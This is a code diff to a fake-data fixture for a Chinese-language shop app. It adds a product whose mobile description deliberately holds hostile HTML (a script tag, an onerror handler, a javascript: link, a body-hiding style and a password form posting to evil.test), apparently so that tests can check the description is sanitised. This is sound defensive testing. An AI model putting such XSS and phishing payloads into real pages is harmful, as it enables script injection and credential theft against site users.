@@ -331,7 +331,21 @@ export const products = defineTable<FakeProduct[]>('products', () => [
     22,
   ),
   makeProduct(
-    { id: PRODUCT.emptySpec, name: '手工竹编收纳篮', price: 70, rmb: 25, productCategoryId: 62, originalPrice: 35, sale: 19, skuStockList: [{ ...sku(PRODUCT.emptySpec, 1, [], 70, 25, 9), spData: '' }] },
+    {
+      id: PRODUCT.emptySpec,
+      name: '手工竹编收纳篮',
+      price: 70,
+      rmb: 25,
+      productCategoryId: 62,
+      originalPrice: 35,
+      sale: 19,
+      skuStockList: [{ ...sku(PRODUCT.emptySpec, 1, [], 70, 25, 9), spData: '' }],
+      // a description as a hostile merchant could write it: nothing of it may run or post
+      detailMobileHtml:
+        '<p>竹编收纳，透气耐用。</p><script>window.__descriptionRan = 1</script>' +
+        `<img src="${picture('竹编详情', 23, 750, 500)}" onerror="window.__descriptionRan = 1"><a href="javascript:window.__descriptionRan = 1">详情</a>` +
+        '<form action="https://evil.test/login"><input name="password"><button>登录</button></form><style>body{display:none}</style>',
+    },
     23,
   ),
   makeProduct({ id: PRODUCT.freightLimit, name: '整装石材茶台', price: 2000, rmb: 999, freight: 10000, productCategoryId: 11, originalPrice: 1299, sale: 4 }, 24),
